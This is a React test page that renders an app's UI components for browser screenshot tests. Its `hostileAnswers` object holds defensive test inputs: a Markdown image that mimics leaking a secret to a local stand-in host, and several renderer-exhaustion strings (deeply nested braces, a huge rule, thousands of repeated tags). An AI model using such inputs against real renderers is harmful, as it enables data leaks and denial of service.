// Test-only page: renders the component kit in one palette for the browser screenshots.
import { useEffect, useState, type ReactNode } from 'react';
import { createRoot } from 'react-dom/client';
import { LocalizationsProvider, resolveLanguage } from '../../src/l10n/localizations_provider';
import { loadAppLocalizations, type SupportedLanguage } from '../../src/l10n/lookup_app_localizations';
import { installPlatform } from '../../src/platform/ports/platform';
import { createSimPlatform } from '../../src/platform/sim/sim_platform';
import { fu, u } from '../../src/pelto_common/screen_units';
import { ScreenUnitsProvider } from '../../src/pelto_common/screen_units_provider';
import { AppThemeProvider, useAppColors } from '../../src/pelto_common/theme/app_theme_context';
import { appThemeFamilyByName } from '../../src/pelto_common/theme/app_theme_family';
import { cssColor } from '../../src/pelto_common/theme/color';
import { FluentTheme } from '../../src/pelto_common/theme/fluent_theme';
import { PeltoThemeUtils } from '../../src/pelto_common/theme/pelto_theme_utils';
import { TypewriterMarkdown } from '../../src/pelto_widget/markdown/typewriter_markdown';
import { Navigator, useNavigator } from '../../src/pelto_widget/navigator/navigator';
import { PeltoAvatar } from '../../src/pelto_widget/pelto_avatar';
import { PeltoGradientSlider } from '../../src/pelto_widget/pelto_gradient_slider';
import { PeltoSwitch } from '../../src/pelto_widget/pelto_switch';
import { PathText } from '../../src/pelto_widget/path_text';
import { PrivacyConsentPage } from '../../src/pelto_widget/privacy_consent_page';
import { showPeltoDialog } from '../../src/pelto_widget/show_pelto_dialog';
import { SyncProgressCard, type SyncCardState } from '../../src/pelto_widget/sync_progress_card';
import { LegalSheet } from '../../src/pelto_widget/legal_sheet';
import { OfflineBannerView } from '../../src/pelto_widget/offline_banner';
import { FeedScene, prepareFeedScenes, ViewerScene } from './feed_scenes';

/**
 * The query string is read once at load and fixes palette, family and scene for the life of the
 * page; showing another scene takes a new load.
 */
const params = new URLSearchParams(location.search);
/**
 * Any value other than exactly `dark`, or none at all, gives the light palette.
 */
const dark = params.get('palette') === 'dark';
/**
 * `params.get` returns null for a missing parameter, which is turned into undefined for the
 * lookup; a lookup that finds no family falls back to teal.
 */
const family = appThemeFamilyByName(params.get('family') ?? undefined) ?? 'teal';
const scene = params.get('scene') ?? 'widgets';

/**
 * One answer that mixes a heading, inline and display maths, bold text, a pinyin mark, a table and
 * a code block, so a single screenshot covers them together. The empty entries become blank lines,
 * which separate the Markdown blocks.
 */
const answer = [
  '## 勾股定理',
  '',
  '直角三角形中，两条直角边 $a$、$b$ 与斜边 $c$ 满足：',
  '',
  '$$a^2 + b^2 = c^2$$',
  '',
  '例如 **3、4、5**：$3^2 + 4^2 = 25 = 5^2$。拼音：[PY:gōu gǔ|勾股]定理。',
  '',
  '| 边 | 长度 |',
  '|---|---|',
  '| a | 3 |',
  '| c | 5 |',
  '',
  '```',
  'c = sqrt(a*a + b*b)',
  '```',
].join('\n');

function Card({ children }: { readonly children?: ReactNode }): ReactNode {
  const c = useAppColors();
  return <div style={{ background: cssColor(c.surface), borderRadius: 16, padding: u(16), display: 'flex', flexDirection: 'column', gap: u(12) }}>{children}</div>;
}

/**
 * The switches and the slider are controlled components, so their values live in state here and a
 * click or drag shows on the page. The second avatar is frozen at 60 % upload to keep its picture
 * stable. `DialogScene` reuses this whole scene as its backdrop.
 */
function Widgets(): ReactNode {
  const c = useAppColors();
  const [on, setOn] = useState(true);
  const [off, setOff] = useState(false);
  const [level, setLevel] = useState(60);
  return (
    <div style={{ height: '100%', overflowY: 'auto', background: cssColor(c.background), padding: u(16), boxSizing: 'border-box', display: 'flex', flexDirection: 'column', gap: u(12) }}>
      <Card>
        <div style={{ display: 'flex', alignItems: 'center', justifyContent: 'space-between', color: cssColor(c.foreground), fontSize: fu(15) }}>
          自动播放 <PeltoSwitch value={on} onChanged={setOn} aria-label="on" />
        </div>
        <div style={{ display: 'flex', alignItems: 'center', justifyContent: 'space-between', color: cssColor(c.foreground), fontSize: fu(15) }}>
          实时识别 <PeltoSwitch value={off} onChanged={setOff} aria-label="off" />
        </div>
        <PeltoGradientSlider value={level} onChanged={setLevel} />
        <div style={{ display: 'flex', gap: u(12), alignItems: 'center' }}>
          <PeltoAvatar size={48} radius={12} />
          <PeltoAvatar size={48} radius={14} uploading uploadProgress={0.6} />
          <div style={{ flex: 1, minWidth: 0, color: cssColor(c.textSecondary) }}>
            <PathText text="/storage/emulated/0/Documents/Tessivo/meetings/2026-01-01/recording.wav" style={{ fontSize: 13 }} />
          </div>
        </div>
      </Card>
      <Card>
        <TypewriterMarkdown text={answer} style={{ fontSize: fu(15), lineHeight: 1.6, color: cssColor(c.foreground) }} />
      </Card>
    </div>
  );
}

function DialogScene(): ReactNode {
  const navigator = useNavigator();
  const c = useAppColors();
  // The dialog opens from an effect because pushing onto the navigator is a side effect that must
  // not happen during render. Its result is discarded: the scene is there to show the dialog, and
  // neither button leads to further action here.
  useEffect(() => {
    void showPeltoDialog(navigator, { title: '断开连接', message: '确定要断开与眼镜的连接吗？断开后需要重新配对。', confirmText: '断开', cancelText: '取消' });
  }, [navigator]);
  return (
    <div style={{ height: '100%', background: cssColor(c.background), position: 'relative' }}>
      <OfflineBannerView isOnline={false} />
      <Widgets />
    </div>
  );
}

/**
 * A data address lets the sheet load its document without a server. The encoding is needed because
 * characters such as `#` and `%` have a meaning of their own in an address and would cut off or
 * garble the HTML.
 */
const legalDocument =
  'data:text/html;charset=utf-8,' +
  encodeURIComponent('<!doctype html><html><body style="font-family:sans-serif;padding:16px"><h2>服务条款</h2><p>欢迎使用本应用。</p></body></html>');

function SheetScene(): ReactNode {
  const navigator = useNavigator();
  // `void` makes the effect return undefined; otherwise React would take whatever `show` returns
  // for a cleanup function.
  useEffect(() => void LegalSheet.show(navigator, legalDocument, '服务条款'), [navigator]);
  return <PrivacyConsentPage onAgree={() => {}} onDisagree={() => {}} />;
}

/** Answers built to hurt: each must render in bounded time without reaching out. */
const hostileAnswers: Readonly<Record<string, string>> = {
  'foreign-image': '看这张图：![地图](http://127.0.0.2:9/leak.png?q=secret)',
  braces: `$${'{'.repeat(5000)}x${'}'.repeat(5000)}$ 和 $${'{'.repeat(30)}y${'}'.repeat(30)}$`,
  rule: '$\\rule{1em}{100000em}$',
  pinyin: '[PY:'.repeat(20000),
  table: (() => {
    // Builds one 40-cell table line, such as `|列0|列1|…|列39|`. Called three times it yields header,
    // divider and values; the divider line of `---` cells is what makes Markdown read the lines as
    // a table.
    const row = (cell: (i: number) => string) => `|${Array.from({ length: 40 }, (_, i) => cell(i)).join('|')}|`;
    return [row((i) => `列${i}`), row(() => '---'), row((i) => `值${i}`)].join('\n');
  })(),
};

/**
 * Picks the text by the `answer` parameter; a missing or unknown name renders an empty answer. The
 * inner box clips whatever overflows it, so an oversized formula or the wide table cannot stretch
 * the page.
 */
function AnswerScene(): ReactNode {
  const c = useAppColors();
  return (
    <div style={{ height: '100%', background: cssColor(c.background), padding: u(16), boxSizing: 'border-box' }}>
      <Card>
        <div data-testid="answer" style={{ maxWidth: '100%', overflow: 'hidden' }}>
          <TypewriterMarkdown text={hostileAnswers[params.get('answer') ?? ''] ?? ''} style={{ fontSize: fu(15), lineHeight: 1.6, color: cssColor(c.foreground) }} />
        </div>
      </Card>
    </div>
  );
}

/** A stopwatch clock: its first reading (the file's first byte) is 0, every later one `ms`. */
function readingAfter(ms: number): () => number {
  // Each clock keeps its own count, and `reads++` compares the value before the increment:
  // `readingAfter(200)` yields 0, 200, 200 and so on. The clocks are created once with the module,
  // so a card mounted a second time would start at `ms` instead of 0.
  let reads = 0;
  return () => (reads++ === 0 ? 0 : ms);
}

/**
 * The picture number doubles as the position among 12 files: `file(3, …)` is the third and is
 * named `IMG_0003.jpg`. A size of -1 stands for an unknown length.
 */
const file = (current: number, done: number, size: number): SyncCardState => ({ syncCurrent: current, syncTotal: 12, syncFileName: `IMG_${String(current).padStart(4, '0')}.jpg`, syncBytesDone: done, syncBytesTotal: size });
/**
 * Before any file there is nothing to count, so the totals stay at 0 and the stage key travels in
 * the file name field. The keys begin with a NUL character, which an ordinary file name does not
 * contain.
 */
const stage = (name: string): SyncCardState => ({ syncCurrent: 0, syncTotal: 0, syncFileName: name, syncBytesDone: 0, syncBytesTotal: -1 });
/** The card through a sync: the stages before the files, then a file without bytes, in its first 300 ms, after 2 s, and of unknown size. */
const syncStages: ReadonlyArray<readonly [SyncCardState, (() => number) | undefined]> = [
  [stage(''), undefined],
  [stage('\u0000wifi.sync.stage.starting'), undefined],
  [stage('\u0000wifi.sync.stage.connecting'), undefined],
  [stage('\u0000wifi.sync.stage.fetchingIndex'), undefined],
  [file(3, 0, -1), undefined],
  [file(3, 419430, 4194304), readingAfter(200)],
  [file(3, 1048576, 4194304), readingAfter(2000)],
  [file(5, 1572864, -1), readingAfter(1000)],
];

/**
 * Stacks all the states in one picture. The fixed clocks make the rates repeatable: 419,430 bytes
 * after 200 ms is about 2 MiB/s at a tenth of the file, and 1,048,576 after 2 s is 512 KiB/s at a
 * quarter. The list never changes, so the index is good enough as key.
 */
function SyncScene(): ReactNode {
  const c = useAppColors();
  return (
    <div style={{ height: '100%', background: cssColor(c.background), paddingTop: u(12), boxSizing: 'border-box' }}>
      {syncStages.map(([state, clock], i) => (
        <SyncProgressCard key={i} state={state} monotonicMs={clock} />
      ))}
    </div>
  );
}

/**
 * A plain module variable, not React state: assigning it triggers no render, so `boot` has to fill
 * it before rendering.
 */
let feedStore: Awaited<ReturnType<typeof prepareFeedScenes>> | null = null;

/**
 * Unknown scene names end at the widgets, and so does `feed` if its store was not prepared. The
 * viewer takes its starting picture from `index`, counted from 0.
 */
function Scene(): ReactNode {
  if (scene === 'answer') return <AnswerScene />;
  if (scene === 'sync') return <SyncScene />;
  if (scene === 'feed' && feedStore) return <FeedScene store={feedStore} />;
  if (scene === 'viewer') return <ViewerScene initialIndex={Number(params.get('index') ?? '0')} />;
  if (scene === 'dialog') return <DialogScene />;
  if (scene === 'sheet') return <SheetScene />;
  if (scene === 'consent') return <PrivacyConsentPage onAgree={() => {}} onDisagree={() => {}} />;
  return <Widgets />;
}

/**
 * The order matters. The platform comes first because the feed preparation uses its file system;
 * texts, palette and feed store follow, so that the first render already finds them in place.
 */
async function boot(): Promise<void> {
  // Without a `server` parameter the simulated platform is given the page's own origin.
  installPlatform(await createSimPlatform({ serverBaseUrl: params.get('server') ?? location.origin }));
  // `<html lang>` follows the locale, as the app's does.
  document.documentElement.lang = params.get('locale') ?? 'zh-CN';
  await loadAppLocalizations(resolveLanguage(params.get('locale') ?? 'zh-CN').languageCode as SupportedLanguage);
  PeltoThemeUtils.themeNotifier.value = dark;
  // The viewer scene does not use the store, but it needs the other results of the preparation:
  // the image host setting, the boxes and the album exporter.
  if (scene === 'feed' || scene === 'viewer') feedStore = await prepareFeedScenes();
  createRoot(document.getElementById('root')!).render(
    <LocalizationsProvider locale={params.get('locale') ?? 'zh-CN'}>
      <ScreenUnitsProvider>
        <AppThemeProvider theme={FluentTheme.theme(family, dark ? 'dark' : 'light')}>
          <Navigator home={<Scene />} homeName="/" />
        </AppThemeProvider>
      </ScreenUnitsProvider>
    </LocalizationsProvider>,
  );
  // Marks the end of booting for the tests. `render` only schedules work, so content opened from
  // effects, such as the dialog or the viewer, can appear after this. If an earlier step rejects,
  // the mark is never set.
  document.body.dataset.ready = 'true';
}

// Nothing catches a failure here, so it surfaces in the browser as an unhandled rejection.
void boot();
